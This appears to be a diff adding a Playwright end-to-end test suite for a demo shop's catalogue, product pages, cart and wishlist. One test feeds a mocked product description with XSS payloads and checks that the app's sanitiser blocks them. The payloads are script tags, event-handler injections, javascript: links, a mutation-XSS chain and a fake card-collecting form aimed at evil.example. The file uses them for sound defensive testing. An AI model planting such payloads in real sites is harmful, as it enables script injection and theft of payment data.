@@ -1,0 +1,340 @@
+import { expect, test, type Locator, type Page } from '@playwright/test';
+import { openApp, snap } from './support.ts';
+
+/*
+ * The demo shop's catalogue: 64 products, 10 to a page. Product 1 is a simple
+ * backpack, product 3 a variable sweater on sale (Velikost S/M/L, Barva Siva/Modra).
+ */
+const PRODUCTS = 64;
+const SIMPLE = { id: 1, name: 'Nahrbtnik Kamnik 45 l' };
+const VARIABLE = { id: 3, name: 'Volneni pulover Bohinj' };
+
+const home = (page: Page) => page.locator('.page-home');
+const details = (page: Page) => page.locator('.page-product-details');
+const cartBadge = (page: Page) =>
+  page.locator('.tab-bar .van-tabbar-item').nth(2).locator('.van-badge');
+const toast = (page: Page) => page.locator('.van-toast__text').last();
+
+/** The computed colour of one of the theme's colours. */
+function themeColour(page: Page, name: string): Promise<string> {
+  return page.evaluate((n) => {
+    const probe = document.createElement('span');
+    probe.style.color = `var(${n})`;
+    document.body.append(probe);
+    const colour = getComputedStyle(probe).color;
+    probe.remove();
+    return colour;
+  }, name);
+}
+
+async function waitForPictures(cards: Locator) {
+  await expect(cards.first().locator('img')).toBeVisible();
+  await expect
+    .poll(() =>
+      cards
+        .first()
+        .locator('img')
+        .evaluate((img: HTMLImageElement) => img.naturalWidth),
+    )
+    .toBeGreaterThan(0);
+}
+
+/** Pulls the content down with a finger and lets go, as a shopper does. */
+async function pullDown(page: Page, target: Locator) {
+  const box = (await target.boundingBox())!;
+  const x = box.x + box.width / 2;
+  const y = box.y + 40;
+  const cdp = await page.context().newCDPSession(page);
+  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x, y }] });
+  for (let step = 1; step <= 12; step++) {
+    await cdp.send('Input.dispatchTouchEvent', {
+      type: 'touchMove',
+      touchPoints: [{ x, y: y + step * 20 }],
+    });
+  }
+  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
+  await cdp.detach();
+}
+
+async function scrollToEnd(page: Page) {
+  await home(page)
+    .locator('.screen-content')
+    .evaluate((el) => el.scrollTo({ top: el.scrollHeight }));
+}
+
+async function openProduct(page: Page, name: string) {
+  const card = home(page).locator('.product-card', { hasText: name });
+  await card.scrollIntoViewIfNeeded();
+  await card.click();
+  await expect(details(page).locator('.product-name')).toHaveText(name);
+}
+
+test.describe('the catalogue', () => {
+  test('the Home tab shows the cards, refreshes when pulled and loads page after page', async ({
+    page,
+  }) => {
+    const pages: number[] = [];
+    page.on('request', (req) => {
+      const url = new URL(req.url());
+      if (url.pathname === '/api/products') pages.push(Number(url.searchParams.get('page')));
+    });
+    await openApp(page, 'en');
+    const cards = home(page).locator('.product-card');
+    await expect(cards).toHaveCount(10);
+    await waitForPictures(cards);
+    await expect(home(page).locator('.product-card-placeholder')).toHaveCount(0);
+    await expect(home(page).locator('.banner-slides img').first()).toBeVisible();
+
+    // Formatted prices as the shop writes them, a struck and an inserted price on sale.
+    await expect(cards.first().locator('.product-card-price')).toHaveText(/^\d+,\d{2}\s€$/);
+    const onSale = home(page).locator('.product-card', { hasText: VARIABLE.name });
+    await expect(onSale.locator('.sale-badge')).toHaveClass(/\bsale\b/);
+    await expect(onSale.locator('.sale-badge')).toHaveText('OnSale');
+    await expect(onSale.locator('del')).toHaveCSS('text-decoration-line', 'line-through');
+    await expect(onSale.locator('ins')).toHaveCSS('color', await themeColour(page, '--shop-alert'));
+    // A name too long for the card stays on one line, cut off.
+    const name = cards.first().locator('.product-card-name');
+    await expect(name).toHaveCSS('white-space', 'nowrap');
+    await expect(name).toHaveCSS('text-overflow', 'ellipsis');
+
+    // Scrolling near the end loads the next page, until the last one.
+    for (let shown = 20; shown <= PRODUCTS + 9; shown += 10) {
+      await scrollToEnd(page);
+      await expect(cards).toHaveCount(Math.min(shown, PRODUCTS));
+    }
+    await scrollToEnd(page);
+    await page.waitForTimeout(500);
+    await expect(cards).toHaveCount(PRODUCTS);
+    expect(pages).toEqual([1, 2, 3, 4, 5, 6, 7]);
+    await expect(home(page).getByText('Loading more data...')).toHaveCount(0);
+
+    // Pulling down from the top shows the first page again, and the loader comes back.
+    await home(page)
+      .locator('.screen-content')
+      .evaluate((el) => el.scrollTo({ top: 0 }));
+    const refreshed = page.waitForRequest((r) => r.url().includes('/api/products?page=1'));
+    await pullDown(page, home(page).locator('.van-pull-refresh'));
+    await refreshed;
+    await expect(cards).toHaveCount(10);
+    await expect(home(page).getByText('Refreshing...')).toHaveCount(0);
+    await scrollToEnd(page);
+    await expect(cards).toHaveCount(20);
+  });
+
+  test('a variable product is added once its options are chosen; cart and wishlist survive a reload', async ({
+    page,
+  }, info) => {
+    await openApp(page, 'en');
+    await waitForPictures(home(page).locator('.product-card'));
+    await openProduct(page, VARIABLE.name);
+    const view = details(page);
+    const addChip = view.locator('.add-chip');
+
+    // Nothing chosen: the carousel shows and the chip has its plain look.
+    await expect(view.locator('.product-slides')).toBeVisible();
+    await expect(addChip).not.toHaveClass(/chip-enable/);
+    await expect(
+      view.locator('.price-text > .price, .price-text > span, .price-text > .currency'),
+    ).toHaveText(['50.90', ' ', '€'], { useInnerText: false });
+    await expect(view.locator('.regular-price')).toHaveText('69.00 €');
+    await expect(view.locator('.regular-price')).toHaveCSS('text-decoration-line', 'line-through');
+    await expect(view.locator('.dimensions .details-body')).toHaveText(/^\d+ x \d+ x \d+ cm$/);
+    await expect(view.locator('.weight .details-body')).toHaveText(/^[\d.]+ kg$/);
+    await addChip.click();
+    await expect(toast(page)).toHaveText('Please select variation');
+    await expect(cartBadge(page)).toHaveCount(0);
+
+    // The option sheet: the attribute's name, its options, the chosen one marked.
+    const sizeRow = view.locator('.attribute-row', { hasText: 'Velikost' });
+    await sizeRow.click();
+    const sheet = page.locator('.add-to-cart-popup');
+    await expect(sheet).toBeVisible();
+    await expect(sheet.locator('.option-list-header')).toHaveText('Velikost');
+    await expect(sheet.locator('.option-row')).toHaveText(['S', 'M', 'L']);
+    await sheet.locator('.option-row', { hasText: 'M' }).click();
+    await expect(sheet).toBeHidden();
+    await expect(sizeRow.locator('.van-cell__value')).toHaveText('M');
+    await sizeRow.click();
+    await expect(sheet.locator('.option-row.selected')).toHaveText('M');
+    await expect(sheet.locator('.option-row.selected .option-mark')).toBeVisible();
+    await page.waitForTimeout(400);
+    await snap(page, info, 'catalogue-variable-sheet-marked-en');
+    await sheet.locator('.option-row', { hasText: 'M' }).click();
+    await expect(sheet).toBeHidden();
+
+    await addChip.click();
+    await expect(toast(page)).toHaveText('Please select variation');
+
+    await view.locator('.attribute-row', { hasText: 'Barva' }).click();
+    await sheet.locator('.option-row', { hasText: 'Siva' }).click();
+    await expect(view.locator('.product-slides')).toHaveCount(0);
+    await expect(view.locator('.variation-picture')).toHaveAttribute('src', /siva\.svg$/);
+    await expect(addChip).toHaveClass(/chip-enable/);
+    await addChip.click();
+    await expect(toast(page)).toHaveText('Product added successfully');
+    await expect(cartBadge(page)).toHaveText('1');
+    await addChip.click();
+    await expect(cartBadge(page)).toHaveText('2');
+    await expect(view.locator('.cart-chip .cart-count')).toHaveText('2');
+
+    // The heart toggles.
+    const heart = view.locator('.wishlist-chip');
+    await heart.click();
+    await expect(toast(page)).toHaveText('Added to wishlist');
+    await expect(heart).toHaveClass(/\bfav\b/);
+    await expect(heart).toHaveCSS('color', await themeColour(page, '--shop-dark'));
+    await heart.click();
+    await expect(toast(page)).toHaveText('Removed from wishlist');
+    await expect(heart).not.toHaveClass(/\bfav\b/);
+    await expect(heart).toHaveCSS('color', await themeColour(page, '--shop-primary'));
+    await heart.click();
+    await expect(heart).toHaveClass(/\bfav\b/);
+
+    // After a reload the cart and the wishlist are still there.
+    await page.reload();
+    await page.locator('.tab-bar').waitFor();
+    await expect(cartBadge(page)).toHaveText('2');
+    const cart = await page.evaluate(() =>
+      JSON.parse(localStorage.getItem('shop.cart.v1') ?? '[]'),
+    );
+    expect(cart).toEqual([
+      expect.objectContaining({ name: VARIABLE.name, variation_name: 'M / Siva', quantity: 2 }),
+    ]);
+    await waitForPictures(home(page).locator('.product-card'));
+    await openProduct(page, VARIABLE.name);
+    await expect(details(page).locator('.wishlist-chip')).toHaveClass(/\bfav\b/);
+    await expect(details(page).locator('.cart-chip .cart-count')).toHaveText('2');
+
+    // The cart chip pushes the cart.
+    await details(page).locator('.cart-chip').click();
+    await expect(page.locator('.page-cart')).toBeVisible();
+  });
+
+  test('a simple product is added at once and the back button returns to the cards', async ({
+    page,
+  }) => {
+    await openApp(page, 'en');
+    await waitForPictures(home(page).locator('.product-card'));
+    await openProduct(page, SIMPLE.name);
+    const view = details(page);
+    await expect(view.locator('.attributes')).toHaveCount(0);
+    await expect(view.locator('.add-chip')).toHaveClass(/chip-enable/);
+    await expect(view.locator('.regular-price')).toHaveCount(0);
+    await view.locator('.add-chip').click();
+    await expect(toast(page)).toHaveText('Product added successfully');
+    await expect(cartBadge(page)).toHaveText('1');
+    await view.locator('.back-button').click();
+    await expect(home(page)).toBeVisible();
+    await expect(home(page).locator('.product-card')).toHaveCount(10);
+  });
+
+  test('markup from the shop shows, but nothing in it runs and no form renders', async ({
+    page,
+  }) => {
+    const dialogs: string[] = [];
+    page.on('dialog', (d) => {
+      dialogs.push(d.message());
+      void d.dismiss();
+    });
+    await page.route(`**/api/products/${SIMPLE.id}`, async (route) => {
+      const res = await route.fetch();
+      const product = await res.json();
+      product.short_description =
+        '<p>Opis <b onmouseover="window.__ran=1">nahrbtnika</b></p>' +
+        '<script>window.__ran=2</script><img src=x onerror="window.__ran=3;alert(3)">' +
+        '<form action="https://evil.example"><input name="card"><button>Plačaj</button></form>' +
+        '<iframe src="javascript:alert(4)"></iframe><svg onload="alert(5)"></svg>' +
+        '<a href="javascript:alert(6)">klik</a><p style="position:fixed;inset:0">x</p>' +
+        '<math><mtext><table><mglyph><style><img src=x onerror="alert(7)">';
+      await route.fulfill({ response: res, json: product });
+    });
+    await openApp(page, 'en');
+    await waitForPictures(home(page).locator('.product-card'));
+    await openProduct(page, SIMPLE.name);
+    const description = details(page).locator('.description .details-body');
+    await expect(description).toContainText('Opis nahrbtnika');
+    await description.locator('b').hover();
+    await description.getByText('klik').click();
+    await page.waitForTimeout(300);
+    expect(dialogs).toEqual([]);
+    expect(await page.evaluate(() => (window as { __ran?: unknown }).__ran)).toBeUndefined();
+    await expect(
+      details(page).locator(
+        'form, input, button:text("Plačaj"), iframe, svg:not(.lucide), style, [style*="fixed"]',
+      ),
+    ).toHaveCount(0);
+    await expect(description.locator('a')).not.toHaveAttribute('href', /.*/);
+  });
+
+  test.describe('when the product cannot be loaded', () => {
+    for (const [what, answer, notice] of [
+      ['the network fails', 'abort', 'Error!Please check your network'],
+      ['the product is gone', 404, 'Notice\nThere is no such product.'],
+    ] as const) {
+      test(`says so when ${what}, and back still works`, async ({ page }) => {
+        await page.route(`**/api/products/${SIMPLE.id}`, (route) =>
+          answer === 'abort'
+            ? route.abort('internetdisconnected')
+            : route.fulfill({
+                status: 404,
+                json: { code: 'product_not_found', message: 'There is no such product.' },
+              }),
+        );
+        await openApp(page, 'en');
+        await waitForPictures(home(page).locator('.product-card'));
+        await home(page).locator('.product-card', { hasText: SIMPLE.name }).click();
+        await expect(toast(page)).toHaveText(notice);
+        await expect(page.locator('.van-toast--loading')).toHaveCount(0);
+        await expect(details(page).locator('.product-name')).toHaveCount(0);
+        await expect(details(page).locator('.product-footer')).toBeVisible();
+        await details(page).locator('.back-button').click();
+        await expect(home(page)).toBeVisible();
+      });
+    }
+  });
+
+  test('the title bar leads to the categories and the search', async ({ page }) => {
+    await openApp(page, 'sl');
+    await page.getByRole('button', { name: 'Kategorije' }).click();
+    await expect(page.locator('.page-category')).toBeVisible();
+    await page.locator('.page-category .back-button').click();
+    await page.getByRole('button', { name: 'Išči' }).click();
+    await expect(page.locator('.page-search')).toBeVisible();
+  });
+
+  for (const lang of ['en', 'sl'] as const) {
+    test(`screenshots of the Shop screen and both kinds of product (${lang})`, async ({
+      page,
+    }, info) => {
+      await openApp(page, lang);
+      await waitForPictures(home(page).locator('.product-card'));
+      await expect(home(page).locator('.sale-badge').first()).toHaveText(
+        lang === 'en' ? 'OnSale' : 'Akcija',
+      );
+      await snap(page, info, `catalogue-shop-${lang}`);
+      await home(page)
+        .locator('.product-card', { hasText: VARIABLE.name })
+        .scrollIntoViewIfNeeded();
+      await snap(page, info, `catalogue-shop-sale-${lang}`);
+      await openProduct(page, SIMPLE.name);
+      await expect(details(page).locator('.slide-picture').first()).toBeVisible();
+      await expect(page.locator('.van-toast--loading')).toBeHidden();
+      await snap(page, info, `catalogue-simple-${lang}`);
+      await details(page).locator('.back-button').click();
+      await openProduct(page, VARIABLE.name);
+      await details(page).locator('.attribute-row').first().click();
+      await expect(page.locator('.add-to-cart-popup')).toBeVisible();
+      await expect(page.locator('.van-toast--loading')).toBeHidden();
+      await page.waitForTimeout(400);
+      await snap(page, info, `catalogue-variable-sheet-${lang}`);
+      await page.locator('.add-to-cart-popup .option-row').nth(1).click();
+      await details(page).locator('.attribute-row').nth(1).click();
+      await page.locator('.add-to-cart-popup .option-row').first().click();
+      await expect(page.locator('.add-to-cart-popup')).toBeHidden();
+      await details(page)
+        .locator('.screen-content')
+        .evaluate((el) => el.scrollTo({ top: 9999 }));
+      await snap(page, info, `catalogue-variable-chosen-${lang}`);
+    });
+  }
+});
